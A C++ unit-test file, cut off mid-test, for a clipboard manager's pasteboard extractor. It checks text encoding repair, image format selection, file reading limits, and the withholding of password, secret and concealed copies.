/*
 * Runs PasteboardExtractor over an in-memory pasteboard and checks the clip that comes out, the
 * types that were asked for and the reason a copy was withheld. The usual path is that
 * simulateExternalCopy offers flavours, the fixture's extract() runs the extractor, and the test
 * inspects the returned data beside the candidates, withholding and screening left in the fixture.
 * Settings, audit events, the active application and read counts last for a whole test, so a value
 * set for one copy still holds for the copies after it, and the order of steps within a test
 * matters.
 */
#include "app/capture/CapturePassPasteboard.hpp"
#include "app/capture/PasteboardExtractor.hpp"
#include "app/capture/PasteboardReadGate.hpp"
#include "platform/foundation/ProcessInfo.hpp"
#include "platform/pasteboard/MemoryPasteboard.hpp"
#include "support/TemporaryFolder.hpp"
#include "CaptureTestBytes.hpp"

#include <gtest/gtest.h>

#include <sys/stat.h>

#include <fstream>
#include <map>
#include <set>
#include <stdexcept>

namespace velmora {
namespace {

// Keeps events in the order they were logged and is not cleared between copies, so a test that
// makes several copies looks at back() for the newest one.
class ThreatRecordingAudit : public SecurityAuditSink {
public:
    void logSecurityEvent(const SecurityAuditEvent& event) override { events.push_back(event); }
    std::vector<std::string> threats() const {
        std::vector<std::string> names;
        // at() throws for an event that has no "threatType" detail, so such an event fails the
        // test instead of being passed over.
        for (const auto& event : events) names.push_back(event.details.at("threatType"));
        return names;
    }
    std::vector<SecurityAuditEvent> events;
};

// Decodes anything starting with "PNG" or "TIFF"; a TIFF becomes a shorter "PNG…".
class FakeCodec : public ImageCodec {
public:
    std::optional<PixelSize> pixelSize(const Bytes& image) const override {
        const std::string text(image.begin(), image.end());
        // Only the leading bytes count, so "PNG from a file" has a size while "NOT-DECODABLE" and
        // "JPEG-b" have none. The size is the same 2 by 2 for whatever decodes.
        if (text.starts_with("PNG") || text.starts_with("TIFF")) return PixelSize{2, 2};
        return std::nullopt;
    }
    std::optional<PNGRecoding> recodeAsPNG(const Bytes& image) const override {
        const auto size = pixelSize(image);
        if (!size) return std::nullopt;
        // The result is the bare three bytes "PNG" whatever came in. "TIFF-only" therefore becomes
        // "PNG", and a test that sees "PNG-a" in a clip knows the original bytes were kept and not
        // recoded.
        return PNGRecoding{*size, bytesOf("PNG")};
    }
};

// The extractor holds pointers into this fixture. extractor_ is declared after the pasteboard,
// codec, settings and audit sink, so it is destroyed before them.
class PasteboardExtractorTest : public ::testing::Test {
protected:
    // Built in the constructor's body, when the members below are already initialised. An
    // initialiser placed earlier would hand over a null settings pointer.
    PasteboardExtractorTest() { extractor_ = extractorOver(pasteboard_); }

    // An extractor of these tests' rules, reading `pasteboard`.
    std::unique_ptr<PasteboardExtractor> extractorOver(const Pasteboard& pasteboard) {
        PasteboardExtractor::Environment env;
        // Raw pointers and lambdas that capture `this` go into the environment, so an extractor
        // made here must outlive neither the fixture nor the pasteboard passed in.
        env.pasteboard = &pasteboard;
        env.codec = &codec_;
        // One in-memory store stands behind the three settings sources, so a single settings_->set
        // in a test reaches whichever of them the extractor consults.
        env.settings = settings_.get();
        env.passwordRuleDefaults = settings_.get();
        env.standardDefaults = settings_.get();
        // Exactly one text counts as a password, whatever its source.
        env.screen.isSymbolBearingPassword = [](std::string_view t) { return t == "Xy7$kL9!qR"; };
        // The credential needs its source as well: "hunter22" is flagged when the source is
        // "firefox" and passes otherwise. A test that relies on it has to set activeApp_ first.
        env.screen.isLikelyCredential = [](std::string_view t, const std::optional<std::string>& source) {
            return t == "hunter22" && source == "firefox";
        };
        env.copySourceSkip = [](const CopySourceCandidates& c) -> std::optional<DontSaveAppList::Skip> {
            // The whole candidate list is searched, so an identity appended during extraction
            // stops the copy just as one passed in by the caller would.
            for (const auto& id : c.bundleIDs) {
                if (id == "org.keepassxc.KeePassXC") return DontSaveAppList::Skip::appEntry;
            }
            return std::nullopt;
        };
        // Reads activeApp_ when it is called, which lets a test change the active application
        // after the extractor has been built.
        env.currentActiveBundleID = [this] { return activeApp_; };
        env.runningAppName = [](const std::string& id) -> std::optional<std::string> {
            return id == "org.keepassxc.KeePassXC" ? std::optional<std::string>("KeePassXC") : std::nullopt;
        };
        // Answers for whatever identity it is given, malformed ones included. A candidate left
        // without a copy-time application was therefore not left so for want of a name.
        env.installedAppName = [](const std::string&) -> std::optional<std::string> { return "Installed"; };
        env.isAccountSyncEnabled = [] { return true; };
        // The space in front and the line break behind are there on purpose: the origin device
        // test expects the identifier without them.
        env.currentOriginDeviceID = [] { return std::optional<std::string>(" 0F2B7C8E-1111-4AAA-8BBB-0123456789AB\n"); };
        env.audit = &audit_;
        // A fixed clock lets the audit test compare timestamps for equality.
        env.now = [this] { return auditTime_; };
        return std::make_unique<PasteboardExtractor>(env);
    }

    // Called without an argument it passes an engaged but empty candidate list, not nullopt. The
    // list is kept in candidates_ because the extraction takes it by reference and may add a
    // declared source to it.
    std::optional<ClipboardData> extract(std::optional<CopySourceCandidates> candidates = CopySourceCandidates{}) {
        // Cleared before each run so that the withholding of an earlier copy cannot pass for the
        // result of this one. screening_ is not cleared and keeps its last value until the
        // extractor writes it.
        withheld_.reset();
        candidates_ = std::move(candidates);
        return extractor_->extractClipboardData(candidates_, withheld_, screening_);
    }
    std::string file(const std::string& name, std::string_view content) {
        const auto path = folder_ / name;
        // The temporary stream is closed at the end of this statement, so the content is on disk
        // before the URL is handed out.
        std::ofstream(path, std::ios::binary) << content;
        // The path is joined as it is, without percent-encoding, so a name passed in must not need
        // any.
        return "file://" + path.string();
    }

    MemoryPasteboard pasteboard_;
    FakeCodec codec_;
    std::unique_ptr<UserDefaults> settings_ = UserDefaults::makeInMemory();
    ThreatRecordingAudit audit_;
    const Date auditTime_{820000000};
    std::unique_ptr<PasteboardExtractor> extractor_;
    std::optional<std::string> activeApp_;
    std::optional<CopySourceCandidates> candidates_;
    std::optional<CaptureDropPolicy::Withholding> withheld_;
    CaptureScreening screening_;
    testing::TemporaryFolder folder_;
};

// The clipboard of another program, counting what it is asked for; some types it never sends.
class CountedOwner final : public Pasteboard {
public:
    // Refers to the pasteboard without copying it. The pasteboard must outlive this object, and a
    // later copy simulated on it shows through here.
    explicit CountedOwner(const MemoryPasteboard& copy) : copy_(copy) {}
    std::int64_t changeCount() const override { return copy_.changeCount(); }
    std::vector<std::string> types() const override { return copy_.types(); }
    std::optional<Bytes> data(std::string_view type) const override {
        // Counted before the check for unsent types, so a request that brings nothing is still a
        // request. types() goes on listing an unsent type, which makes it look offered until its
        // data is asked for.
        ++reads[std::string(type)];
        if (unsent.contains(std::string(type))) return std::nullopt;
        return copy_.data(type);
    }
    // Extraction is meant to read only. If it tried to clear or write another program's clipboard,
    // the exception would fail the test.
    std::int64_t clearContents() override { throw PasteboardUnavailableError("not ours"); }
    std::int64_t write(const std::vector<PasteboardFlavor>&, PasteboardWriteOptions) override {
        throw PasteboardUnavailableError("not ours");
    }
    bool isConcealed() const override { return copy_.isConcealed(); }
    // Mutable because data() is const in the interface and still has to count.
    mutable std::map<std::string, int> reads;
    std::set<std::string> unsent;

private:
    const MemoryPasteboard& copy_;
};

// A pass reads the copy ahead of its extraction, off the main thread: what it reads is exactly
// what the extraction asks for, each type once (of a picture only the type kept), so the
// extraction from that reading asks the owner for nothing and makes the same clip as one that
// asks the owner itself.
TEST_F(PasteboardExtractorTest, APassReadsAheadExactlyWhatItsExtractionAsksTheOwnerFor) {
    const auto photo = file("photo.png", "PNG from a file");
    struct Case {
        const char* name;
        std::vector<PasteboardFlavor> copy;
        std::set<std::string> unsent;
        std::set<std::string> read;
    };
    // `read` lists what must be asked for, whether or not it arrives. With PNG, TIFF and JPEG
    // offered, image/png delivers and ends the search; with both lossless types unsent, both are
    // asked for and image/jpeg still is not. Of image/bmp, image/x-xpixmap and PIXMAP only the
    // first is read, an image file listed by URI spares its picture, and a concealed copy expects
    // no reads at all.
    const std::vector<Case> cases{
        {"text, rich text and markup",
         {{"text/plain;charset=utf-8", bytesOf("notes")},
          {"text/rtf", bytesOf("{\\rtf1 notes}")},
          {"text/html", bytesOf("<p>notes</p>")}},
         {},
         {"text/plain;charset=utf-8", "text/rtf", "text/html"}},
        {"text an owner sends only as plain text",
         {{"text/plain;charset=utf-8", bytesOf("é")}, {"text/plain", bytesOf("e")}},
         {"text/plain;charset=utf-8"},
         {"text/plain;charset=utf-8", "text/plain"}},
        {"a link with its Mozilla name and a titled hyperlink",
         {{"text/plain;charset=utf-8", bytesOf("https://example.com/a")},
          {"text/x-moz-url", bytesOf("https://example.com/a\nExample A")},
          {"org.microsoft.titled-hyperlink", bytesOf("<a href=\"https://example.com/a\">Ex</a>")}},
         {},
         {"text/plain;charset=utf-8", "text/x-moz-url", "org.microsoft.titled-hyperlink"}},
        {"a picture in lossless and lossy forms",
         {{"image/png", bytesOf("PNG picture")},
          {"image/tiff", bytesOf("TIFF picture")},
          {"image/jpeg", bytesOf("JPEG")}},
         {},
         {"image/png"}},
        {"a picture whose lossless forms do not come",
         {{"image/png", bytesOf("PNG picture")},
          {"image/tiff", bytesOf("TIFF picture")},
          {"image/jpeg", bytesOf("JPEG")}},
         {"image/png", "image/tiff"},
         {"image/png", "image/tiff"}},
        {"an image file named beside its picture",
         {{"text/uri-list", bytesOf(photo + "\r\n")}, {"image/png", bytesOf("PNG picture")}},
         {},
         {"text/uri-list"}},
        {"files named by GNOME's list and the URI list",
         {{"x-special/gnome-copied-files", bytesOf("copy\n" + photo)}, {"text/uri-list", bytesOf(photo)}},
         {},
         {"x-special/gnome-copied-files"}},
        {"other formats, of which two pictures of other kinds",
         {{"text/plain;charset=utf-8", bytesOf("cell")},
          {"application/x-sheet", bytesOf("sheet")},
          {"image/bmp", bytesOf("BM one")},
          {"image/x-xpixmap", bytesOf("XPM one")},
          {"PIXMAP", bytesOf("1234")}},
         {},
         {"text/plain;charset=utf-8", "application/x-sheet", "image/bmp"}},
        {"a declared source",
         {{"text/plain;charset=utf-8", bytesOf("x")}, {"org.nspasteboard.source", bytesOf("org.example.Notes")}},
         {},
         {"org.nspasteboard.source", "text/plain;charset=utf-8"}},
        {"a concealed copy",
         {{"text/plain;charset=utf-8", bytesOf("hunter2")}, {"org.nspasteboard.ConcealedType", {}}},
         {},
         {}},
    };
    for (const auto& c : cases) {
        SCOPED_TRACE(c.name);
        pasteboard_.simulateExternalCopy(c.copy);
        CountedOwner owner(pasteboard_);
        owner.unsent = c.unsent;
        auto asked = extractorOver(owner);
        std::optional<CopySourceCandidates> candidates = CopySourceCandidates{};
        std::optional<CaptureDropPolicy::Withholding> withheld;
        CaptureScreening screening;
        // This first run asks the owner directly and is the reference: its clip and the types it
        // asked for are what the read-ahead is measured against.
        const auto direct = asked->extractClipboardData(candidates, withheld, screening);
        std::set<std::string> extractionAsked;
        // Only the names are taken. How often a type is asked for is checked on the read-ahead
        // below, at the owner itself.
        for (const auto& [type, count] : asked->pasteboardDataReads()) extractionAsked.insert(type);

        // Drops the counts of the direct run, so those that follow belong to the read-ahead alone.
        owner.reads.clear();
        // The cap comes from the extractor, so files named by the copy are held to the same size
        // limit in both ways of reading.
        auto reading = PasteboardExtractor::readForExtraction(owner, asked->fileReadCap());
        std::set<std::string> readAhead;
        for (const auto& [type, count] : owner.reads) {
            EXPECT_EQ(count, 1) << type << " was asked for more than once";
            readAhead.insert(type);
        }
        // The hand-written set is needed beside the comparison with the extraction: without it,
        // both ways could ask for the same wrong types and still agree.
        EXPECT_EQ(readAhead, c.read);
        EXPECT_EQ(readAhead, extractionAsked) << "the pass read other types than its extraction asks for";

        // Cleared once more, because from here on even a single request that reaches the owner is
        // a failure.
        owner.reads.clear();
        CapturePassPasteboard pass(owner);
        // The reading is moved into the pass before an extractor is built over it, so the
        // extraction finds the data already held.
        pass.hold(std::move(reading));
        auto fromReading = extractorOver(pass);
        // The direct run may have added a declared source to the candidates or set a withholding.
        // Both runs have to start alike for their clips to be comparable.
        candidates = CopySourceCandidates{};
        withheld.reset();
        const auto read = fromReading->extractClipboardData(candidates, withheld, screening);
        EXPECT_TRUE(owner.reads.empty()) << "the extraction asked the owner itself";
        // Stops here when only one run made a clip, since `direct` is dereferenced below. For the
        // concealed copy both are empty and there is nothing to encode.
        ASSERT_EQ(read.has_value(), direct.has_value());
        if (read) {
            // Comparing the encoded forms covers whatever encode() writes in one step, so a field
            // added to the encoding is checked without a change here.
            EXPECT_EQ(read->encode(), direct->encode());
        }
    }
}

TEST_F(PasteboardExtractorTest, ReadsTextRichTextLinksAndTheOriginDevice) {
    pasteboard_.simulateExternalCopy({{"text/plain;charset=utf-8", bytesOf("https://example.com/docs")},
                                      {"text/html", bytesOf("<a href=\"https://example.com/docs\">The <i>Docs</i></a>")},
                                      {"text/rtf", bytesOf("{\\rtf1 x}")}});
    const auto data = extract();
    ASSERT_TRUE(data);
    EXPECT_EQ(data->text, "https://example.com/docs");
    EXPECT_EQ(data->contentTypes, (ClipboardContentTypeSet{ClipboardContentType::text, ClipboardContentType::rtf, ClipboardContentType::html}));
    // Taken from the anchor's text in the HTML flavour, with the inner <i> markup dropped and the
    // words kept.
    EXPECT_EQ(data->linkTitle, "The Docs");
    EXPECT_EQ(data->originDeviceID.wrappedValue(), "0F2B7C8E-1111-4AAA-8BBB-0123456789AB");
    // The pair seen while neither ExcludePasswords nor secretRedactionPolicy is set. The
    // withholding test changes both settings and finds both flags reversed.
    EXPECT_EQ(screening_, (CaptureScreening{true, false}));
    EXPECT_EQ(extractor_->pasteboardExtractions(), 1);
    EXPECT_EQ(extractor_->pasteboardDataReads().at("text/html"), 1);

    // Mozilla's link flavour: the URL and its name; a name that only repeats the host is no title.
    const auto moz = [](std::string_view text) {
        Bytes bytes;
        // Writes each character as two bytes, low byte first, which is UTF-16 in little-endian
        // order. The high byte is a constant 0, so this serves ASCII text only.
        for (char c : text) bytes.insert(bytes.end(), {static_cast<std::uint8_t>(c), 0});
        return bytes;
    };
    pasteboard_.simulateExternalCopy({{"text/plain;charset=utf-8", bytesOf("https://www.example.org/")},
                                      {"text/x-moz-url", moz("https://www.example.org/\nexample.org")}});
    auto link = extract();
    EXPECT_EQ(link->url, "https://www.example.org/");
    EXPECT_EQ(link->linkTitle, std::nullopt);
    pasteboard_.simulateExternalCopy({{"text/plain;charset=utf-8", bytesOf("https://www.example.org/")},
                                      {"text/x-moz-url", moz("https://www.example.org/\nExample Domain")}});
    EXPECT_EQ(extract()->linkTitle, "Example Domain");
}

TEST_F(PasteboardExtractorTest, TextThatIsNotUtf8LosesOnlyItsOwnPartOfTheCopy) {
    // A link flavour written in Latin-1 rather than UTF-16, and an extra format whose name is not UTF-8:
    // the link is repaired, the unnamed format is left out, and the rest of the copy is kept and storable.
    pasteboard_.simulateExternalCopy({{"text/plain;charset=utf-8", bytesOf("https://example.com/menu")},
                                      {"text/x-moz-url", bytesOf("https://example.com/caf\xE9\nCaf\xE9 menu")},
                                      {"application/x-\xFF\xFEname", bytesOf("unnamed")},
                                      {"application/x-kept", bytesOf("kept")}});
    const auto data = extract();
    ASSERT_TRUE(data);
    EXPECT_EQ(data->text, "https://example.com/menu");
    // The byte E9 would open a three-byte UTF-8 sequence, but a line break follows it here and a
    // space in the title. Only that one byte is replaced, and the line break survives to divide
    // the URL from its title.
    EXPECT_EQ(data->url, "https://example.com/caf\uFFFD");
    EXPECT_EQ(data->linkTitle, "Caf\uFFFD menu");
    std::vector<std::string> stored;
    for (const auto& [type, bytes] : data->customData) stored.push_back(type);
    // The link flavour is absent as well as the unnamed format: it has been used for the URL and
    // title and is not stored a second time as custom data.
    EXPECT_EQ(stored, (std::vector<std::string>{"application/x-kept"}));
    std::string encoded;
    // Asserted because the next line decodes the result; after an exception `encoded` would still
    // be empty.
    ASSERT_NO_THROW(encoded = data->encode());
    EXPECT_EQ(ClipboardData::decode(encoded).customData, data->customData);

    // UTF-16 with a lone surrogate reads as U+FFFD too.
    Bytes moz;
    // 0xD800 is the first half of a surrogate pair, and the text ends before a second half comes.
    for (char16_t unit : std::u16string(u"https://example.org/a\nTitle ") + char16_t(0xD800)) {
        // Low byte first again, but with the real high byte: the lone unit 0xD800 is written as 00
        // D8.
        moz.insert(moz.end(), {static_cast<std::uint8_t>(unit & 0xFF), static_cast<std::uint8_t>(unit >> 8)});
    }
    pasteboard_.simulateExternalCopy({{"text/plain;charset=utf-8", bytesOf("https://example.org/a")}, {"text/x-moz-url", moz}});
    const auto link = extract();
    ASSERT_TRUE(link);
    EXPECT_EQ(link->linkTitle, "Title \uFFFD");
    EXPECT_NO_THROW(link->encode());
}

// A text copy in a wrong encoding is still the user's copy: it is kept, with only what does not
// decode replaced, never dropped as though there were nothing to read.
TEST_F(PasteboardExtractorTest, TextThatIsNotUtf8IsKeptWithItsUndecodableBytesReplaced) {
    struct Case {
        std::string type;
        std::string bytes;
        std::string text;
    };
    // FF and FE can never occur in UTF-8 and are replaced one by one, while E2 82 is the start of
    // a three-byte character cut short and gives a single U+FFFD. The literal is split before
    // "abc" because a, b and c are hexadecimal digits and would be taken into the \xFE escape.
    const Case cases[] = {
        {"text/plain;charset=utf-8", "\xFF\xFE" "abc", "\uFFFD\uFFFD" "abc"},
        {"text/plain", "caf\xE9 cr\xE8me", "caf\uFFFD cr\uFFFDme"},
        {"text/plain;charset=utf-8", "truncated \xE2\x82", "truncated \uFFFD"},
        {"text/plain;charset=utf-8", "valid \u20AC", "valid \u20AC"},
    };
    for (const auto& c : cases) {
        SCOPED_TRACE(c.type + ": " + c.text);
        pasteboard_.simulateExternalCopy({{c.type, bytesOf(c.bytes)}});
        const auto data = extract();
        ASSERT_TRUE(data);
        EXPECT_EQ(data->text, c.text);
        // The repaired text has to count as text too, not merely be present in the field.
        EXPECT_TRUE(data->contentTypes.contains(ClipboardContentType::text));
        EXPECT_NO_THROW(data->encode());
    }
}

TEST(PasteboardExtractorSetUpTest, MissingCollaboratorsAreNamedOnceAndAPasteboardIsRequired) {
    std::vector<std::pair<LogLevel, std::string>> lines;
    // setSink hands back the sink it replaces. The lambda refers to the local `lines`, so it must
    // be taken out again before this test returns.
    auto previous = Logger::setSink([&lines](LogLevel level, const std::string&, const std::string&, const std::string& message) {
        lines.emplace_back(level, message);
    });
    MemoryPasteboard pasteboard;
    // Everything except the pasteboard is left unset, which is the least an extractor accepts.
    PasteboardExtractor::Environment bare;
    bare.pasteboard = &pasteboard;
    PasteboardExtractor extractor(bare);
    // Thrown while the recording sink is still in place, so the single line expected below also
    // shows that the refused construction logged no notice of its own.
    EXPECT_THROW(PasteboardExtractor(PasteboardExtractor::Environment{}), std::invalid_argument);
    // Put back before the ASSERT, which returns from the test on failure and would otherwise leave
    // the logger with a reference to a destroyed vector.
    Logger::setSink(previous);
    ASSERT_EQ(lines.size(), 1u);
    EXPECT_EQ(lines[0].first, LogLevel::notice);
    for (const char* named : {"Clipboard extraction runs without: ", "the don't-save test (a declared source never stops a copy)",
                              "the security audit log (security findings are not recorded)"}) {
        // Looks for fragments rather than the whole message, so the order of the names and the
        // other collaborators listed may change freely.
        EXPECT_NE(lines[0].second.find(named), std::string::npos) << named << " in " << lines[0].second;
    }
}

// A picture is read through one type of the image kind, once: the lossless one first, since a
// program that offers it under many types encodes each anew when asked (seconds for a large one),
// and its lossy forms are the same picture with its pixels changed. A lossless form that was
// offered and gave nothing is not replaced by a lossy one.
TEST_F(PasteboardExtractorTest, ReadsAPictureOnceThroughItsLosslessTypeFirst) {
    struct Case {
        std::string name;
        std::vector<PasteboardFlavor> flavors;
        // Empty when no picture may be kept; `format` is not looked at then.
        std::optional<std::string> image;
        std::string format;
        // The types of the image kind read, in order.
        std::vector<std::string> read;
        std::vector<std::string> custom;
    };
    // What a Qt program offers for a copied picture, each type its own encoding of it.
    const std::vector<PasteboardFlavor> fromQt{
        {"application/x-qt-image", bytesOf("PNG-qt")}, {"image/avif", bytesOf("AVIF-qt")},
        {"image/bmp", bytesOf("BMP-qt")},              {"image/jpeg", bytesOf("JPEG-qt")},
        {"image/png", bytesOf("PNG-qt")},              {"image/ppm", bytesOf("PPM-qt")},
        {"image/tiff", bytesOf("TIFF-qt")},            {"image/webp", bytesOf("WEBP-qt")},
        {"image/x-xpixmap", bytesOf("XPM-qt")},        {"image/heic", bytesOf("HEIC-qt")},
    };
    auto withoutPNG = fromQt;
    // Positions 4 and 6 of the list above are image/png and image/tiff. Both stay offered but
    // carry no data, so a change to the order of that list has to be followed here.
    withoutPNG[4].data = {};
    withoutPNG[6].data = {};
    // "TIFF-only" decodes and comes out as the codec's "PNG", whereas "NOT-DECODABLE" is kept byte
    // for byte under the format tiff. With JPEG offered before PNG, the PNG is still the one read.
    // In the last case neither type becomes the clip's image: image/bmp is stored as custom data
    // and the second picture type is left unread.
    const std::vector<Case> cases{
        {"PNG and TIFF", {{"image/png", bytesOf("PNG-a")}, {"image/tiff", bytesOf("TIFF-a-large")}}, "PNG-a", "png",
         {"image/png"}, {}},
        {"TIFF alone, re-encoded", {{"image/tiff", bytesOf("TIFF-only")}}, "PNG", "png", {"image/tiff"}, {}},
        {"TIFF that does not decode", {{"image/tiff", bytesOf("NOT-DECODABLE")}}, "NOT-DECODABLE", "tiff",
         {"image/tiff"}, {}},
        {"JPEG offered before PNG", {{"image/jpeg", bytesOf("JPEG-b")}, {"image/png", bytesOf("PNG-b")}}, "PNG-b",
         "png", {"image/png"}, {}},
        {"lossy forms alone", {{"image/jpeg", bytesOf("JPEG-c")}, {"image/gif", bytesOf("GIF-c")}}, "JPEG-c", "jpeg",
         {"image/jpeg"}, {}},
        {"a Qt program's picture", fromQt, "PNG-qt", "png", {"image/png"}, {}},
        {"a Qt program's picture whose PNG and TIFF gave nothing", withoutPNG, std::nullopt, "",
         {"image/png", "image/tiff"}, {}},
        {"image types this program does not record",
         {{"image/bmp", bytesOf("BMP-d")}, {"image/x-portable-pixmap", bytesOf("PPM-d")}}, std::nullopt, "",
         {"image/bmp"}, {"image/bmp"}},
    };
    for (const auto& c : cases) {
        SCOPED_TRACE(c.name);
        pasteboard_.simulateExternalCopy(c.flavors);
        // One extractor serves all the cases and its counts only grow, so they are noted before
        // the copy and subtracted afterwards.
        const auto readsBefore = extractor_->pasteboardDataReads();
        const auto data = extract();
        std::vector<std::string> read;
        for (const auto& [type, count] : extractor_->pasteboardDataReads()) {
            const auto before = readsBefore.find(type);
            // For the case with JPEG offered before PNG, image/png stands at 1 from the first case
            // and at 2 afterwards, so it was read once here.
            const auto times = count - (before == readsBefore.end() ? 0 : before->second);
            EXPECT_LE(times, 1) << type << " read again";
            // The Qt type belongs to the image kind although its name does not begin with
            // "image/". Other types are left out of the comparison.
            if (times > 0 && (type.starts_with("image/") || type == "application/x-qt-image")) read.push_back(type);
        }
        // The counts are walked by name, so this shows which types were read and not which came
        // first.
        EXPECT_EQ(read, c.read) << "(in name order)";
        if (!c.image) {
            // Making no clip at all is accepted as well; only a clip that was made must be without
            // an image.
            if (data) {
                EXPECT_EQ(data->image, std::nullopt) << "only a lossy form kept of a picture offered lossless";
            }
        } else {
            ASSERT_TRUE(data);
            EXPECT_EQ(data->image, bytesOf(*c.image));
            EXPECT_EQ(data->imageFormatRaw, c.format);
        }
        std::vector<std::string> custom;
        if (data) {
            for (const auto& [type, bytes] : data->customData) custom.push_back(type);
        }
        EXPECT_EQ(custom, c.custom);
    }
}

TEST_F(PasteboardExtractorTest, ReadsImageFilesOnlyWhenRegularAndUnderTheCap) {
    const auto png = file("photo.png", "PNG-file");
    const auto bmp = file("scan.BMP", "BM-file");
    const auto fifoPath = folder_ / "pipe.png";
    // The FIFO bears an image's name, so its extension alone would let it through. Opening one for
    // reading normally blocks until a writer appears, and no writer ever comes here.
    ASSERT_EQ(mkfifo(fifoPath.c_str(), 0600), 0);
    settings_->set("MaxImageSize", 1);
    // The setting counts in units of 1024 * 1024 bytes, so a limit of 1 means 1048576. This file
    // has 1048577 bytes, one too many.
    std::string big(1024 * 1024 + 1, 'x');
    const auto large = file("large.png", big);

    pasteboard_.simulateExternalCopy({{"x-special/gnome-copied-files", bytesOf("copy\n" + png)}});
    auto data = extract();
    ASSERT_TRUE(data);
    EXPECT_EQ(data->image, bytesOf("PNG-file")) << "an image file is kept as it is";
    EXPECT_EQ(data->imageFormatRaw, "png");
    EXPECT_EQ(data->fileURLs, (std::vector<std::string>{png}));
    // Bookmarks run alongside the file URLs: one file, one entry, and that entry is empty.
    EXPECT_EQ(data->fileBookmarks, (std::vector<Bytes>{Bytes{}}));
    EXPECT_TRUE(data->contentTypes.contains(ClipboardContentType::file));

    pasteboard_.simulateExternalCopy({{"text/uri-list", bytesOf("# comment\r\n" + bmp + "\r\n")}});
    // The "#" line of the URI list is passed over, and the upper-case extension still marks an
    // image file. Its format is recorded as "unknown" instead of the picture being refused.
    EXPECT_EQ(extract()->imageFormatRaw, "unknown");

    pasteboard_.simulateExternalCopy({{"text/uri-list", bytesOf("file://" + fifoPath.string() + "\r\n" + large + "\r\n")}});
    data = extract();
    ASSERT_TRUE(data) << "the files are still the copy";
    EXPECT_EQ(data->image, std::nullopt) << "a FIFO and a file over the cap are never read";
    // Refusing to read the contents does not touch the list of files, so both URLs stay.
    EXPECT_EQ(data->fileURLs->size(), 2u);
}

TEST_F(PasteboardExtractorTest, AReferencedPdfIsAFileNotAnImage) {
    // The upper-case extension and the bytes above 0x7F keep this from passing merely because the
    // name or content is simple.
    const auto pdf = file("Report.PDF", "%PDF-1.7\n%\xE2\xE3\xCF\xD3\n");
    for (const auto type : {"text/uri-list", "x-special/gnome-copied-files"}) {
        // The two lists differ in form: the URI list ends its lines with CR LF, while GNOME's list
        // begins with a line holding the verb "copy".
        const std::string listed = std::string(type) == "text/uri-list" ? pdf + "\r\n" : "copy\n" + pdf;
        pasteboard_.simulateExternalCopy({{type, bytesOf(listed)}});
        const auto data = extract();
        ASSERT_TRUE(data) << type;
        EXPECT_EQ(data->image, std::nullopt) << type;
        EXPECT_EQ(data->imageFormatRaw, std::nullopt) << type;
        // Compared as a whole set, so an image type added beside the file would fail even with no
        // image stored.
        EXPECT_EQ(data->contentTypes, ClipboardContentTypeSet{ClipboardContentType::file}) << type;
        EXPECT_EQ(data->primaryContentType(), ClipboardContentType::file) << type;
        EXPECT_EQ(data->fileURLs, (std::vector<std::string>{pdf})) << type;
    }
}

TEST_F(PasteboardExtractorTest, StoresOtherTypesOnceAndNeverTransientOrStandardOnes) {
    pasteboard_.simulateExternalCopy({{"image/png", bytesOf("PNG-x")},
                                      {"application/x-custom", bytesOf("PNG-x")},
                                      {"application/x-one", bytesOf("same")},
                                      {"application/x-two", bytesOf("same")},
                                      {"org.w3.web-custom-format.map", bytesOf("w3")},
                                      {"chromium/x-web-custom-data", bytesOf("c")},
                                      {"text/plain", bytesOf("plain")},
                                      {"application/x-color", Bytes{0xFF, 0xFF, 0, 0, 0, 0, 0xFF, 0xFF}}});
    const auto data = extract();
    ASSERT_TRUE(data);
    std::vector<std::string> stored;
    for (const auto& [type, bytes] : data->customData) stored.push_back(type);
    // application/x-custom holds the same bytes as the picture and is dropped as a repeat of it.
    // application/x-one and application/x-two equal each other and both stay, so custom types are
    // not compared among themselves. The result comes in name order, not in the order offered.
    EXPECT_EQ(stored, (std::vector<std::string>{"application/x-color", "application/x-one", "application/x-two"}));
    EXPECT_EQ(extractor_->pasteboardDataReads().at("image/png"), 1) << "the image is compared where it is, not read again";
    // The eight bytes of application/x-color add the color type, yet the format is also stored as
    // custom data, so both types are present.
    EXPECT_TRUE(data->contentTypes.contains(ClipboardContentType::color));
    EXPECT_TRUE(data->contentTypes.contains(ClipboardContentType::custom));
    EXPECT_EQ(data->text, "plain");
}

TEST_F(PasteboardExtractorTest, WithholdsMarkedPasswordAndSecretCopies) {
    using Withholding = CaptureDropPolicy::Withholding;
    pasteboard_.simulateExternalCopy({{"text/plain;charset=utf-8", bytesOf("s3cret")}}, PasteboardWriteOptions{.concealed = true});
    EXPECT_EQ(extract(), std::nullopt);
    EXPECT_EQ(withheld_, Withholding::markedBySourceApp);
    // Holds only while this is the first copy of the test, because the read counts add up over the
    // extractor's life.
    EXPECT_TRUE(extractor_->pasteboardDataReads().empty()) << "nothing is read from a concealed copy";

    // Not needed for the password, which is recognised from any source, but the "hunter22" copy
    // further down is a credential only when it comes from "firefox".
    activeApp_ = "firefox";
    pasteboard_.simulateExternalCopy({{"text/plain;charset=utf-8", bytesOf("Xy7$kL9!qR")}});
    EXPECT_EQ(extract(), std::nullopt);
    EXPECT_EQ(withheld_, Withholding::password);

    // Password exclusion is switched off and the secret policy set to refuse storage, so the next
    // withholding can be put down to the secret rule alone.
    settings_->set("ExcludePasswords", false);
    settings_->set("secretRedactionPolicy", "doNotStore");
    pasteboard_.simulateExternalCopy({{"text/plain;charset=utf-8", bytesOf("hunter22")}});
    EXPECT_EQ(extract(), std::nullopt);
    EXPECT_EQ(withheld_, Withholding::secret);
    EXPECT_EQ(screening_, (CaptureScreening{false, true}));

    pasteboard_.simulateExternalCopy({{"chromium/x-web-custom-data", bytesOf("x")}});
    EXPECT_EQ(extract(), std::nullopt);
    // extract() cleared the value first, so an empty one here is not a leftover from the secret
    // copy.
    EXPECT_EQ(withheld_, std::nullopt) << "nothing extractable is not a withholding";
}

TEST_F(PasteboardExtractorTest, ADeclaredSourceJoinsTheCandidatesAndCanStopTheCopy) {
    pasteboard_.simulateExternalCopy({{"text/plain;charset=utf-8", bytesOf("vault entry")},
                                      {"org.nspasteboard.source", bytesOf(" org.keepassxc.KeePassXC\n")}});
    EXPECT_EQ(extract(), std::nullopt);
    // A copy stopped because of its source application yields no clip, but unlike a password or a
    // marked copy it reports no withholding.
    EXPECT_EQ(withheld_, std::nullopt);
    ASSERT_TRUE(candidates_);
    // The declared identity is trimmed and put at the end of the list, where the skip test then
    // finds it.
    EXPECT_EQ(candidates_->bundleIDs.back(), "org.keepassxc.KeePassXC");
    // The name is the one given for a running application. Had the installed lookup been used, it
    // would read "Installed".
